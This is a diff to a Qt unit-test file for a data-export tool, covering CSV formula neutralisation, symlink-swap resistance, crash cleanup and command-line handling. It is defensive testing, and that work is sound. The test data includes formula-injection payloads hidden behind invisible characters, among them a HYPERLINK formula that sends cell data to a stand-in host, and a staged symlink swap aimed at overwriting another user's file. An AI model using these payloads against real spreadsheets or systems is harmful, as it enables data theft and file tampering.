@@ -12,8 +12,11 @@
 #include <QProcess>
 #include <QtTest>
 
+#include <csignal>
+
 #include <sys/mount.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 using ExportFixture::expectedRows;
 using ExportFixture::header;
@@ -51,14 +54,14 @@ QList<QStringList> csvRecords(const QString& path)
 }
 
 // How a cell comes back from each format, where the format cannot hold a text exactly.
-QString asCsv(const QString& text)
-{
-    return CellText::looksLikeFormula(text) ? QLatin1Char('\'') + text : text;
-}
 QString withoutNul(const QString& text)
 {
     QString clean = text;
     return clean.replace(QChar(0), QChar(QChar::ReplacementCharacter));
+}
+QString asCsv(const QString& text)
+{
+    return withoutNul(CellText::looksLikeFormula(text) ? QLatin1Char('\'') + text : text);
 }
 
 QList<QStringList> mapped(QList<QStringList> rows, QString (*cell)(const QString&))
@@ -89,7 +92,60 @@ void compareTables(const QList<QStringList>& actual, const QList<QStringList>& e
 
 QStringList leftovers(const QString& folder)
 {
-    return QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
+    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System |
+                                  QDir::NoDotAndDotDot);
+}
+
+uint modeOf(const QString& path)
+{
+    struct stat status = {};
+    return ::lstat(QFile::encodeName(path).constData(), &status) == 0 ? status.st_mode & 07777 : 0;
+}
+
+void writeFile(const QString& path, const QByteArray& bytes)
+{
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    QCOMPARE(file.write(bytes), bytes.size());
+}
+
+// Whether a spreadsheet would take a CSV field for a formula: it skips NUL and the other control
+// characters, blanks and invisible marks, and looks at what follows.
+bool runsAsFormula(const QString& field)
+{
+    const auto skipped = [](QChar c) {
+        return c.unicode() < 0x20 || c.unicode() == 0x7F || c.isSpace() ||
+               c.category() == QChar::Other_Format;
+    };
+    const auto first = std::find_if_not(field.cbegin(), field.cend(), skipped);
+    return first != field.cend() && QStringLiteral("=+-@\uFF1D\uFF0B\uFF0D\uFF20").contains(*first);
+}
+
+// What a refusal on the command line must be: one line, Persian, a dash, English.
+bool isOneRefusalLine(const QString& err)
+{
+    static const QRegularExpression line(
+        QStringLiteral("^[^\n]*[\\x{0600}-\\x{06FF}][^\n]* — [^\n]*[a-z][^\n]*\n$"));
+    return line.match(err).hasMatch();
+}
+
+// The sizes of the files the process has open in folder, named there or not.
+QList<qint64> sizesOpenIn(qint64 pid, const QString& folder)
+{
+    const QString prefix = QFileInfo(folder).canonicalFilePath() + QLatin1Char('/');
+    const QDir descriptors(QStringLiteral("/proc/%1/fd").arg(pid));
+    QList<qint64> sizes;
+    for (const QString& entry :
+         descriptors.entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot)) {
+        const QByteArray link = QFile::encodeName(descriptors.filePath(entry));
+        char target[4096] = {};
+        const ssize_t length = ::readlink(link.constData(), target, sizeof target - 1);
+        struct stat status = {};
+        if (length > 0 && QFile::decodeName(QByteArray(target, length)).startsWith(prefix) &&
+            ::stat(link.constData(), &status) == 0 && S_ISREG(status.st_mode))
+            sizes << status.st_size;
+    }
+    return sizes;
 }
 
 struct CommandResult
@@ -99,20 +155,54 @@ struct CommandResult
     QString err;
 };
 
-CommandResult senvora(const QString& home, const QStringList& arguments)
+QProcessEnvironment environmentFor(const QString& home)
 {
     QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
     environment.insert(QStringLiteral("SENVORA_HOME"), home);
     environment.remove(QStringLiteral("DISPLAY"));
     environment.remove(QStringLiteral("QT_QPA_PLATFORM"));
-    QProcess program;
-    program.setProcessEnvironment(environment);
-    program.start(QStringLiteral(SENVORA_EXECUTABLE), arguments);
-    if (!program.waitForFinished(60000))
+    return environment;
+}
+
+// Runs a program (the senvora executable unless told) in a folder (the working folder unless
+// told) with the home as the program folder.
+CommandResult run(const QString& home, const QStringList& arguments, const QString& folder = {},
+                  const QString& program = QStringLiteral(SENVORA_EXECUTABLE))
+{
+    QProcess process;
+    process.setProcessEnvironment(environmentFor(home));
+    if (!folder.isEmpty())
+        process.setWorkingDirectory(folder);
+    process.start(program, arguments);
+    if (!process.waitForFinished(120000))
         return {-1, {}, QStringLiteral("did not finish")};
-    return {program.exitStatus() == QProcess::NormalExit ? program.exitCode() : -1,
-            QString::fromUtf8(program.readAllStandardOutput()),
-            QString::fromUtf8(program.readAllStandardError())};
+    return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
+            QString::fromUtf8(process.readAllStandardOutput()),
+            QString::fromUtf8(process.readAllStandardError())};
+}
+
+CommandResult senvora(const QString& home, const QStringList& arguments)
+{
+    return run(home, arguments);
+}
+
+// Takes the way of file systems that cannot make unnamed files, while it lives.
+class NamedPartials
+{
+  public:
+    explicit NamedPartials(bool on)
+    {
+        if (on)
+            qputenv("SENVORA_EXPORT_NAMED_PARTIAL", "1");
+    }
+    ~NamedPartials() { qunsetenv("SENVORA_EXPORT_NAMED_PARTIAL"); }
+    NamedPartials(const NamedPartials&) = delete;
+    NamedPartials& operator=(const NamedPartials&) = delete;
+};
+
+QStringList partialsIn(const QString& folder)
+{
+    return leftovers(folder).filter(QStringLiteral(".partial"));
 }
 
 } // namespace
@@ -130,6 +220,15 @@ class TestExport : public QObject
     void filtersByGroupAndDay();
     void formulaTextIsNeutralised_data();
     void formulaTextIsNeutralised();
+    void csvGuardsFormulaBehindInvisibleCharacters_data();
+    void csvGuardsFormulaBehindInvisibleCharacters();
+    void xlsxColumnsFitTheirTexts();
+    void swappedPartialCannotRedirectTheWrite_data();
+    void swappedPartialCannotRedirectTheWrite();
+    void nextExportRemovesOnlyOurLeftovers_data();
+    void nextExportRemovesOnlyOurLeftovers();
+    void killedExportLeavesNoRows_data();
+    void killedExportLeavesNoRows();
     void unwritableTargetLeavesNoFile_data();
     void unwritableTargetLeavesNoFile();
     void fullDiskLeavesEarlierFileIntact_data();
@@ -137,6 +236,8 @@ class TestExport : public QObject
     void commandLineExports();
     void commandLineRefuses_data();
     void commandLineRefuses();
+    void commandLineExportsBesideTheCaller();
+    void commandLineRefusesNonUtf8Name();
 };
 
 void TestExport::csvHoldsEveryCellExactly()
@@ -206,8 +307,10 @@ void TestExport::xlsxGoesOnToANextSheetWhenOneIsFull()
             cells << QStringLiteral("%1-%2").arg(name).arg(row);
         rows << cells;
     }
+    QFile file(target);
+    QVERIFY(file.open(QIODevice::ReadWrite));
     XlsxWriter writer(2);
-    QVERIFY(writer.begin(target, static_cast<int>(rows.size()), {}));
+    QVERIFY(writer.begin(file.handle(), static_cast<int>(rows.size()), {}));
     for (const QStringList& row : std::as_const(rows))
         QVERIFY(writer.write(row));
     QVERIFY(writer.end());
@@ -217,6 +320,7 @@ void TestExport::xlsxGoesOnToANextSheetWhenOneIsFull()
         const ExportReaders::Sheet sheet = ExportReaders::readXlsx(target, &error, number);
         QVERIFY2(error.isEmpty(), qPrintable(error));
         QVERIFY(sheet.rightToLeft && sheet.headerFrozen && sheet.headerBold);
+        QCOMPARE(sheet.columnWidths.size(), names.size());
         QCOMPARE(sheet.cells.constFirst(), names);
         QCOMPARE(sheet.cells.size(), number < 3 ? 3 : 2);
         read += sheet.cells.mid(1);
@@ -324,10 +428,14 @@ void TestExport::formulaTextIsNeutralised_data()
 {
     QTest::addColumn<QString>("text");
     QTest::addColumn<bool>("formula");
-    for (const char* text : {"=1+1", "+98", "-x", "@SUM(A1)", "\tTAB", "\rCR"})
+    for (const char* text : {"=1+1", "+98", "-x", "@SUM(A1)", "\t=TAB", "\r+CR", " =spaced"})
         QTest::newRow(text) << QString::fromUtf8(text) << true;
-    for (const char* text : {"a=1", "1-2", "", "'=quoted", " =spaced"})
+    QTest::newRow("NUL then =") << QString(QChar(0)) + QStringLiteral("=2*21") << true;
+    // What spreadsheets skip before a formula is only skipped: a tab or CR before plain text is
+    // not a formula.
+    for (const char* text : {"a=1", "1-2", "", "'=quoted", "\tTAB", "\rCR"})
         QTest::newRow(text) << QString::fromUtf8(text) << false;
+    QTest::newRow("NUL alone") << QString(QChar(0)) << false;
 }
 
 void TestExport::formulaTextIsNeutralised()
@@ -336,6 +444,266 @@ void TestExport::formulaTextIsNeutralised()
     QFETCH(bool, formula);
     QCOMPARE(CellText::looksLikeFormula(text), formula);
     QCOMPARE(CellText::neutralised(text), formula ? QLatin1Char('\'') + text : text);
+}
+
+// A text whose formula sign comes after characters that spreadsheets skip or do not show, in a
+// subject's first name, read back from the CSV file's bytes: each gets its apostrophe, so that no
+// spreadsheet runs it, and keeps every other character (NUL as U+FFFD).
+void TestExport::csvGuardsFormulaBehindInvisibleCharacters_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("guarded");
+    const QChar nul(0);
+    const auto row = [](const char* name, const QString& text, bool guarded) {
+        QTest::newRow(name) << text << guarded;
+    };
+    row("NUL then =", nul + QStringLiteral("=2*21"), true);
+    row("NULs then a link",
+        QString(2, nul) + QStringLiteral("=HYPERLINK(\"http://example.invalid/?c=\"&A2,\"x\")"),
+        true);
+    row("control character then +", QChar(1) + QStringLiteral("+1"), true);
+    row("DEL then -", QChar(0x7F) + QStringLiteral("-1"), true);
+    row("tab then =", QStringLiteral("\t=1+1"), true);
+    row("CR LF then -", QStringLiteral("\r\n-1"), true);
+    row("blank then @", QStringLiteral(" @SUM(A1)"), true);
+    row("no-break space then =", QChar(0xA0) + QStringLiteral("=1"), true);
+    row("ideographic space then +", QChar(0x3000) + QStringLiteral("+1"), true);
+    row("right-to-left mark then =", QChar(0x200F) + QStringLiteral("=1"), true);
+    // (A byte-order mark at the very start is dropped by the subject file itself.)
+    row("blank, byte-order mark then =", QStringLiteral(" ") + QChar(0xFEFF) + QStringLiteral("=1"),
+        true);
+    row("line separator then -", QChar(0x2028) + QStringLiteral("-1"), true);
+    row("NUL, mark, blank then =", nul + QString(QChar(0x200E)) + QStringLiteral(" =1"), true);
+    row("full-width equals sign", QChar(0xFF1D) + QStringLiteral("1+1"), true);
+    row("NUL then a name", nul + QStringLiteral("علی"), false);
+    row("sign inside a name", QStringLiteral("علی=رضا"), false);
+}
+
+void TestExport::csvGuardsFormulaBehindInvisibleCharacters()
+{
+    QFETCH(QString, text);
+    QFETCH(bool, guarded);
+    TestHome home;
+    if (Database::isServer(Database::File::Subjects) && text.contains(QChar(0)))
+        QSKIP("a server stores no NUL");
+    ExportFixture::addPerson({{"H1", text, "x", "70", "", "", "", "1403/01/01", "10:00", "A"}});
+    ExportFixture::add({"H1", 1, "2026-03-20T09:00:00+03:30", "111111111111111"});
+    const QString target = home.file(QStringLiteral("hostile.csv"));
+    QVERIFY(exportTo(target));
+    QVERIFY(!contents(target).contains('\0'));
+    const QList<QStringList> records = csvRecords(target);
+    QCOMPARE(records.size(), 2);
+    const QString field = records.at(1).at(1);
+    QVERIFY2(!runsAsFormula(field), qPrintable(field.toUtf8().toHex(' ')));
+    const QString shown = withoutNul(text);
+    QCOMPARE(field, guarded ? QLatin1Char('\'') + shown : shown);
+}
+
+// Each column of the sheet is as wide as its longest text, so that no date is cut when the
+// sheet is shown or printed; a very long text does not make its column wider than a page.
+void TestExport::xlsxColumnsFitTheirTexts()
+{
+    TestHome home;
+    ExportFixture::write();
+    const QString target = home.file(QStringLiteral("widths.xlsx"));
+    QVERIFY(exportTo(target));
+    QString error;
+    const ExportReaders::Sheet sheet = ExportReaders::readXlsx(target, &error);
+    QVERIFY2(error.isEmpty(), qPrintable(error));
+    const QStringList names = header();
+    for (int column = 0; column < names.size(); ++column) {
+        qsizetype longest = 0;
+        for (const QStringList& row : sheet.cells)
+            longest = std::max(longest, row.value(column).size());
+        const double width = sheet.columnWidths.value(column);
+        QVERIFY2(width >= std::min<double>(longest, 50) && width <= 80,
+                 qPrintable(QStringLiteral("%1: width %2 for %3 characters")
+                                .arg(names.at(column))
+                                .arg(width)
+                                .arg(longest)));
+    }
+    // "2026-12-11T14:56:29+03:30" and the Solar Hijri day in full.
+    QVERIFY(sheet.columnWidths.value(names.indexOf(QStringLiteral("AdministeredAt"))) >= 25);
+    QVERIFY(sheet.columnWidths.value(names.indexOf(QStringLiteral("AdministeredDate"))) >= 10);
+}
+
+// In a folder others can write to (no sticky bit), another user replaces the file being filled
+// by a link to a file of theirs to be overwritten. The export writes only through the file it
+// created: the linked file keeps its bytes and mode, the export says it failed, and the earlier
+// file under the target's name stays. Where the file system makes unnamed files, there is no
+// name to replace while the rows are written.
+void TestExport::swappedPartialCannotRedirectTheWrite_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<bool>("named");
+    for (const char* name : {"out.csv", "out.xlsx", "out.sav"}) {
+        QTest::newRow(qPrintable(QStringLiteral("%1, named partial").arg(name)))
+            << QString::fromLatin1(name) << true;
+        QTest::newRow(qPrintable(QStringLiteral("%1, unnamed file").arg(name)))
+            << QString::fromLatin1(name) << false;
+    }
+}
+
+void TestExport::swappedPartialCannotRedirectTheWrite()
+{
+    QFETCH(QString, name);
+    QFETCH(bool, named);
+    TestHome home;
+    ExportFixture::write();
+    const NamedPartials way(named);
+    const QString shared = home.file(QStringLiteral("shared"));
+    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("shared")));
+    QVERIFY(QFile::setPermissions(shared, QFileDevice::Permissions(0x7777)));
+    const QString victim = home.file(QStringLiteral("victim.conf"));
+    writeFile(victim, "settings of another user\n");
+    QVERIFY(QFile::setPermissions(victim, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup |
+                                              QFile::ReadOther));
+    const QString target = shared + QLatin1Char('/') + name;
+    writeFile(target, "earlier");
+    ExportJob job;
+    QVERIFY(job.start(target, {}));
+    const QStringList partials = partialsIn(shared);
+    if (named) {
+        QCOMPARE(partials.size(), 1);
+        const QString partial = shared + QLatin1Char('/') + partials.constFirst();
+        QVERIFY(QFile::remove(partial));
+        QVERIFY(QFile::link(victim, partial));
+    } else {
+        QCOMPARE(leftovers(shared), QStringList{name});
+    }
+    while (!job.atEnd())
+        QVERIFY(job.writeSome(1000));
+    QCOMPARE(job.finish(), !named);
+    QCOMPARE(contents(victim), QByteArray("settings of another user\n"));
+    QCOMPARE(modeOf(victim), 0644u);
+    if (named) {
+        QVERIFY(!job.problem().persian.isEmpty());
+        QCOMPARE(contents(target), QByteArray("earlier"));
+    } else {
+        QVERIFY(contents(target).size() > 100);
+        QCOMPARE(modeOf(target), 0600u);
+        QCOMPARE(leftovers(shared), QStringList{name});
+    }
+}
+
+// What a killed export left beside its target (a hidden ".NAME.XXXXXX.partial" of this user) is
+// removed by the next export to that folder. Nothing else is: other files with "partial" in
+// their names, links, folders, other users' files, and the file of an export still running.
+void TestExport::nextExportRemovesOnlyOurLeftovers_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("kind");
+    QTest::addColumn<bool>("removed");
+    const auto row = [](const char* name, const char* kind, bool removed) {
+        QTest::newRow(qPrintable(QStringLiteral("%1 %2").arg(kind, name)))
+            << QString::fromUtf8(name) << QString::fromLatin1(kind) << removed;
+    };
+    row(".killed.csv.Ab3dE9.partial", "file", true);
+    row(".KILLED.XLSX.zz9ZZ0.partial", "file", true);
+    row(".نام.sav.000000.partial", "file", true);
+    row("notes.partial.txt", "file", false);
+    row("thesis.partial", "file", false);
+    row(".killed.csv.partial", "file", false);
+    row(".killed.txt.Ab3dE9.partial", "file", false);
+    row(".killed.csv.Ab3dE9.partial.bak", "file", false);
+    row(".killed.csv.Ab3d.partial", "file", false);
+    row("killed.csv.Ab3dE9.partial", "file", false);
+    row(".link.csv.Ab3dE9.partial", "link", false);
+    row(".folder.csv.Ab3dE9.partial", "folder", false);
+    row(".fifo.csv.Ab3dE9.partial", "fifo", false);
+    row(".other.csv.Ab3dE9.partial", "other user's", false);
+    row("", "running export's", false);
+}
+
+void TestExport::nextExportRemovesOnlyOurLeftovers()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, kind);
+    QFETCH(bool, removed);
+    TestHome home;
+    ExportFixture::write();
+    const NamedPartials way(true);
+    const QString folder = home.file(QStringLiteral("out"));
+    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("out")));
+    const QString linked = home.file(QStringLiteral("linked.csv"));
+    ExportJob running;
+    QString path = folder + QLatin1Char('/') + name;
+    const QByteArray native = QFile::encodeName(path);
+    if (kind == QLatin1String("file") || kind == QLatin1String("other user's")) {
+        writeFile(path, "Code,FName\r\nA-01,علی\r\n");
+        if (kind != QLatin1String("file") && ::chown(native.constData(), 12345, 12345) != 0)
+            QSKIP("another user's file can only be made by root");
+    } else if (kind == QLatin1String("link")) {
+        writeFile(linked, "a file of the user's");
+        QVERIFY(QFile::link(linked, path));
+    } else if (kind == QLatin1String("folder")) {
+        QVERIFY(QDir(folder).mkdir(name));
+    } else if (kind == QLatin1String("fifo")) {
+        QCOMPARE(::mkfifo(native.constData(), 0600), 0);
+    } else {
+        QVERIFY(running.start(folder + QStringLiteral("/running.csv"), {}));
+        QCOMPARE(partialsIn(folder).size(), 1);
+        path = folder + QLatin1Char('/') + partialsIn(folder).constFirst();
+    }
+    QVERIFY(exportTo(folder + QStringLiteral("/next.csv")));
+    QCOMPARE(!QFileInfo(path).exists() && !QFileInfo(path).isSymLink(), removed);
+    if (kind == QLatin1String("link"))
+        QCOMPARE(contents(linked), QByteArray("a file of the user's"));
+    if (kind == QLatin1String("running export's")) {
+        while (!running.atEnd())
+            QVERIFY(running.writeSome(1000));
+        QVERIFY(running.finish());
+        QCOMPARE(csvRecords(folder + QStringLiteral("/running.csv")).size(),
+                 expectedRows().size() + 1);
+    }
+}
+
+// A real `senvora --export` killed while it writes a large file: nothing with the rows stays
+// in the folder, or (where the file system makes no unnamed files) what stays is gone after the
+// next export to that folder.
+void TestExport::killedExportLeavesNoRows_data()
+{
+    QTest::addColumn<bool>("named");
+    QTest::newRow("unnamed file") << false;
+    QTest::newRow("named partial") << true;
+}
+
+void TestExport::killedExportLeavesNoRows()
+{
+    QFETCH(bool, named);
+    TestHome home;
+    if (Database::isServer(Database::File::Subjects))
+        QSKIP("the file is written alike from every store; the subject file fills fastest");
+    ExportFixture::write();
+    ExportFixture::addMany(200000, QStringLiteral("2026-05-05T10:00:00+03:30"),
+                           QStringLiteral("101010101010101"));
+    Database::closeAll();
+    const QString folder = home.file(QStringLiteral("stick"));
+    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("stick")));
+    QProcessEnvironment environment = environmentFor(home.path());
+    if (named)
+        environment.insert(QStringLiteral("SENVORA_EXPORT_NAMED_PARTIAL"), QStringLiteral("1"));
+    QProcess program;
+    program.setProcessEnvironment(environment);
+    program.start(QStringLiteral(SENVORA_EXECUTABLE),
+                  {QStringLiteral("--export"), folder + QStringLiteral("/killed.csv")});
+    QVERIFY(program.waitForStarted());
+    const qint64 pid = program.processId();
+    const auto writing = [&] {
+        const QList<qint64> sizes = sizesOpenIn(pid, folder);
+        return std::any_of(sizes.cbegin(), sizes.cend(), [](qint64 size) { return size > 0; });
+    };
+    QTRY_VERIFY_WITH_TIMEOUT(writing(), 120000);
+    QCOMPARE(::kill(static_cast<pid_t>(pid), SIGKILL), 0);
+    QVERIFY(program.waitForFinished(60000));
+    QCOMPARE(program.exitStatus(), QProcess::CrashExit);
+    QVERIFY(!QFileInfo::exists(folder + QStringLiteral("/killed.csv")));
+    QCOMPARE(partialsIn(folder).size(), named ? 1 : 0);
+    const CommandResult next =
+        run(home.path(), {QStringLiteral("--export"), folder + QStringLiteral("/next.csv"),
+                          QStringLiteral("--group"), QStringLiteral("A")});
+    QVERIFY2(next.status == 0, qPrintable(next.err));
+    QCOMPARE(leftovers(folder), QStringList{QStringLiteral("next.csv")});
 }
 
 void TestExport::unwritableTargetLeavesNoFile_data()
@@ -425,8 +793,13 @@ void TestExport::commandLineExports()
     QCOMPARE(expectedRows(QStringLiteral("A"), QDate(2026, 12, 11), QDate(2026, 12, 11)).size(), 1);
     const CommandResult help = senvora(home.path(), {QStringLiteral("--help")});
     QCOMPARE(help.status, 0);
-    for (const char* option : {"--export", "--group", "--from", "--to"})
-        QVERIFY2(help.out.contains(QLatin1String(option)), option);
+    // The options, and where the program folder is: the three places in their order.
+    for (const char* text : {"--export", "--group", "--from", "--to", "SENVORA_HOME",
+                             "holds a DBM folder", "~/.local/share/Senvora", "relative FILE"})
+        QVERIFY2(help.out.contains(QLatin1String(text)), text);
+    const auto at = [&help](const char* text) { return help.out.indexOf(QLatin1String(text)); };
+    QVERIFY(at("SENVORA_HOME") < at("holds a DBM folder"));
+    QVERIFY(at("holds a DBM folder") < at(".local/share/Senvora"));
 }
 
 void TestExport::commandLineRefuses_data()
@@ -457,8 +830,12 @@ void TestExport::commandLineRefuses_data()
                                     << "x.csv";
     QTest::newRow("filter alone") << QStringList{"--group", "A"} << "--group"
                                   << "x.csv";
-    QTest::newRow("no file") << QStringList{"--export"} << "export"
+    QTest::newRow("no file") << QStringList{"--export"} << "--export"
                              << "x.csv";
+    QTest::newRow("no group") << QStringList{"--export", "x.csv", "--group"} << "--group"
+                              << "x.csv";
+    QTest::newRow("stray argument") << QStringList{"--export", "x.csv", "y.csv"} << "y.csv"
+                                    << "x.csv";
 }
 
 void TestExport::commandLineRefuses()
@@ -479,12 +856,48 @@ void TestExport::commandLineRefuses()
     const CommandResult result = senvora(home.path(), arguments);
     QVERIFY(result.status != 0);
     QVERIFY2(result.err.contains(named), qPrintable(result.err));
-    const QString line = result.err.trimmed();
-    if (!line.contains(QLatin1Char('\n'))) // one line: Persian, then English
-        QVERIFY2(
-            line.contains(QRegularExpression(QStringLiteral("[\\x{0600}-\\x{06FF}].* — .*[a-z]"))),
-            qPrintable(line));
+    QVERIFY2(isOneRefusalLine(result.err), qPrintable(result.err));
     QVERIFY(!QFileInfo::exists(home.file(file)));
+}
+
+// A relative file name is the caller's: it is written in the folder the program was started in,
+// not in the program folder.
+void TestExport::commandLineExportsBesideTheCaller()
+{
+    TestHome home;
+    ExportFixture::write();
+    Database::closeAll();
+    QVERIFY(QDir(home.path()).mkpath(QStringLiteral("caller/sub")));
+    const QString caller = home.file(QStringLiteral("caller"));
+    for (const QString& name : {QStringLiteral("rel.csv"), QStringLiteral("sub/rel.xlsx")}) {
+        const CommandResult result = run(home.path(), {QStringLiteral("--export"), name}, caller);
+        QVERIFY2(result.status == 0, qPrintable(result.err));
+        QVERIFY2(result.out.contains(caller + QLatin1Char('/') + name), qPrintable(result.out));
+        QVERIFY(QFileInfo(caller + QLatin1Char('/') + name).size() > 0);
+        QVERIFY(!QFileInfo::exists(home.file(name)));
+    }
+}
+
+// A file name in bytes that are not UTF-8 cannot be written under that name: it is refused,
+// and nothing is written under a name of replacement characters.
+void TestExport::commandLineRefusesNonUtf8Name()
+{
+    TestHome home;
+    ExportFixture::write();
+    Database::closeAll();
+    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("caller")));
+    const QString caller = home.file(QStringLiteral("caller"));
+    const CommandResult result =
+        run(home.path(),
+            {QStringLiteral("-c"),
+             QStringLiteral("exec \"$0\" --export \"$(printf 'out\\377\\376.csv')\""),
+             QStringLiteral(SENVORA_EXECUTABLE)},
+            caller, QStringLiteral("/bin/sh"));
+    QVERIFY(result.status > 0);
+    QVERIFY2(isOneRefusalLine(result.err), qPrintable(result.err));
+    QVERIFY2(result.err.contains(QLatin1String("UTF-8")), qPrintable(result.err));
+    QCOMPARE(leftovers(caller), QStringList());
+    QCOMPARE(leftovers(home.path()).filter(QStringLiteral("out")), QStringList());
 }
 
 QTEST_MAIN(TestExport)
